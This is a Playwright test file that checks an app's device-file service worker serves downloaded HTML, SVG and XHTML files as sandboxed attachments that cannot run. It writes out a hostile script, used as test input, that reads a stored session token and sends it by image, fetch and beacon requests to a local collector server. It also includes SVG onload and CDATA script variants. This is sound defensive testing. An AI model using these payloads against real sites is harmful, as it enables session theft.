// Files from the site are outside input: a downloaded .html, .svg or .xhtml opened from its
// device address must never run as a page of the app's origin, where it could read the
// stored session, reach into the app's window or send it all to another host. Driven
// through the device harness page on the app's origin, as the app's own downloads are.
import { expect, type Page, test } from '@playwright/test';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { type FileServer, startFileServer } from './fixtures/file-server';

/** Counts every request that reaches it: a hostile file that runs calls it. */
class Collector {
  hits: string[] = [];
  private server?: Server;
  url = '';

  async start(): Promise<void> {
    this.server = createServer((req, res) => {
      this.hits.push(req.url ?? '');
      res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
    });
    await new Promise<void>((resolve) => this.server!.listen(0, '127.0.0.1', resolve));
    this.url = `http://127.0.0.1:${(this.server.address() as AddressInfo).port}`;
  }

  close(): Promise<void> {
    return new Promise((resolve) => (this.server ? this.server.close(() => resolve()) : resolve()));
  }
}

/** What a hostile file's script attempts: every step that works leaves a mark. */
function attack(collector: string, kind: string): string {
  return `
    var mark = '${kind}';
    try { localStorage.setItem('pwned', mark); } catch (e) {}
    try { parent.document.body.setAttribute('data-pwned', mark); } catch (e) {}
    try { opener && opener.document.body.setAttribute('data-pwned', mark); } catch (e) {}
    var loot = '';
    try { loot = localStorage.getItem('local_auth') || ''; } catch (e) {}
    try { new Image().src = '${collector}/img?' + mark + '=' + encodeURIComponent(loot); } catch (e) {}
    try { fetch('${collector}/fetch?' + mark, { method: 'POST', mode: 'no-cors', body: loot }); } catch (e) {}
    try { navigator.sendBeacon('${collector}/beacon?' + mark, loot); } catch (e) {}`;
}

const HOSTILE: Record<string, (collector: string) => { body: string; type: string }> = {
  'evil.html': (c) => ({
    type: 'text/html',
    body: `<!doctype html><html><body><h1>Hola</h1><script>${attack(c, 'html')}</script></body></html>`,
  }),
  'evil.svg': (c) => ({
    type: 'image/svg+xml',
    body: `<svg xmlns="http://www.w3.org/2000/svg" onload="${attack(c, 'svg-onload').replace(/"/g, '&quot;')}"><script><![CDATA[${attack(c, 'svg')}]]></script><circle r="10"/></svg>`,
  }),
  'evil.xhtml': (c) => ({
    type: 'application/xhtml+xml',
    body: `<html xmlns="http://www.w3.org/1999/xhtml"><body><script><![CDATA[${attack(c, 'xhtml')}]]></script></body></html>`,
  }),
};

let files: FileServer;
const collector = new Collector();

test.beforeAll(async () => {
  files = await startFileServer();
  await collector.start();
  for (const [name, make] of Object.entries(HOSTILE)) {
    const { body, type } = make(collector.url);
    files.serve(`/${name}`, Buffer.from(body), type);
  }
  files.serve('/guia.pdf', Buffer.from('%PDF-1.4\n%%EOF\n'), 'application/pdf');
  files.serve('/foto.png', Buffer.from('89504e470d0a1a0a', 'hex'), 'image/png');
});

test.afterAll(async () => {
  await files.close();
  await collector.close();
});

/** The harness on the app's origin with a stored "session" and the hostile files downloaded. */
async function prepare(page: Page): Promise<string> {
  await page.goto('/__e2e__/index.html');
  await expect(page.locator('body[data-harness="ready"]')).toBeAttached();
  const data = await page.evaluate(async () => {
    await window.device.clear();
    localStorage.clear();
    localStorage.setItem('local_auth', 'v1.secret-session');
    const root = await window.device.files.dataDirectory();
    await window.device.files.createDir(root, 'content');
    await window.device.platform.filesServed();
    return root;
  });
  for (const name of [...Object.keys(HOSTILE), 'guia.pdf', 'foto.png']) {
    const outcome = await page.evaluate(([s, t]) => window.device.download(s, t), [
      `${files.url}/${name}`,
      `${data}content/${name}`,
    ] as const);
    expect(outcome.ok).toBe(true);
  }
  return data;
}

/**
 * The headers the device-file worker sends for `names` under the content folder, as its own
 * `serve` builds the answer (a device file's request reaches the worker only from a document
 * in its scope, and every such document is now a sandboxed one that runs no script).
 */
async function workerHeaders(
  page: Page,
  data: string,
  names: string[],
  folder = 'content/',
): Promise<Record<string, Record<string, string>>> {
  const worker = page
    .context()
    .serviceWorkers()
    .find((w) => w.url().endsWith('/device-files-sw.js'));
  if (!worker) throw new Error('The device-file worker is not running');
  return worker.evaluate(
    async ([root, wanted]) => {
      type Serve = (request: Request, url: URL) => Promise<Response>;
      const serve = (self as unknown as { serve: Serve }).serve;
      const out: Record<string, Record<string, string>> = {};
      for (const name of wanted) {
        const url = new URL(root + name);
        out[name] = Object.fromEntries((await serve(new Request(url), url)).headers.entries());
      }
      return out;
    },
    [data + folder, names] as const,
  );
}

async function expectUntouched(page: Page): Promise<void> {
  // Give a script that did run the time to report.
  await page.waitForTimeout(500);
  expect(collector.hits).toEqual([]);
  expect(await page.evaluate(() => localStorage.getItem('pwned'))).toBeNull();
  expect(await page.evaluate(() => document.body.getAttribute('data-pwned'))).toBeNull();
}

test.describe('hostile device files', () => {
  test.beforeEach(() => {
    collector.hits = [];
  });

  for (const name of Object.keys(HOSTILE)) {
    test(`${name} is sent as a sandboxed download, never as a page`, async ({ page }) => {
      const data = await prepare(page);
      const address = `${data}content/${name}`;
      const headers = (await workerHeaders(page, data, [name]))[name];
      expect(headers['content-disposition']).toMatch(/^attachment;/);
      expect(headers['content-security-policy']).toMatch(/^sandbox;/);
      expect(headers['x-content-type-options']).toBe('nosniff');

      // Framed by the app's page.
      const framed = page.waitForEvent('download');
      await page.evaluate((src) => {
        const frame = document.createElement('iframe');
        frame.src = src;
        document.body.appendChild(frame);
      }, address);
      expect((await framed).suggestedFilename()).toBe(name);
      await expectUntouched(page);

      // Handed to the file opener, which opens it in a tab in the browser.
      const opened = page.waitForEvent('download');
      await page.evaluate((url) => window.device.opener.open(url), address);
      expect((await opened).suggestedFilename()).toBe(name);
      await expectUntouched(page);
    });
  }

  test('an address typed straight into the tab downloads too, and runs nothing', async ({
    page,
    context,
  }) => {
    const data = await prepare(page);
    const tab = await context.newPage();
    for (const name of Object.keys(HOSTILE)) {
      const downloaded = tab.waitForEvent('download');
      await tab.goto(`${data}content/${name}`).catch(() => undefined);
      expect((await downloaded).suggestedFilename()).toBe(name);
    }
    await expectUntouched(page);
  });

  test('a page written where packages were once unpacked in the app origin runs nothing either', async ({
    page,
  }) => {
    const data = await prepare(page);
    await page.evaluate(async () => {
      let dir = await navigator.storage.getDirectory();
      for (const name of ['data', 'scorm', 'probe_1', 'res'])
        dir = await dir.getDirectoryHandle(name, { create: true });
      const writable = await (await dir.getFileHandle('index.html', { create: true })).createWritable();
      await writable.write('<!doctype html><script>localStorage.setItem("pwned", "1")</script>');
      await writable.close();
    });
    const headers = (await workerHeaders(page, data, ['index.html'], 'scorm/probe_1/res/'))['index.html'];
    expect(headers['content-security-policy']).toMatch(/^sandbox;/);
    expect(headers['content-disposition']).toMatch(/^attachment;/);
    const framed = page.waitForEvent('download');
    await page.evaluate((src) => {
      const frame = document.createElement('iframe');
      frame.src = src;
      document.body.appendChild(frame);
    }, `${data}scorm/probe_1/res/index.html`);
    expect((await framed).suggestedFilename()).toBe('index.html');
    await expectUntouched(page);
  });

  test('a PDF and a picture still show in place', async ({ page }) => {
    const data = await prepare(page);
    const { 'guia.pdf': pdf, 'foto.png': png } = await workerHeaders(page, data, ['guia.pdf', 'foto.png']);
    expect(pdf['content-type']).toBe('application/pdf');
    expect(pdf).not.toHaveProperty('content-disposition');
    expect(pdf).not.toHaveProperty('content-security-policy');
    expect(png['content-type']).toBe('image/png');
    expect(png).not.toHaveProperty('content-disposition');
    expect(png['content-security-policy']).toMatch(/^sandbox;/);
  });
});
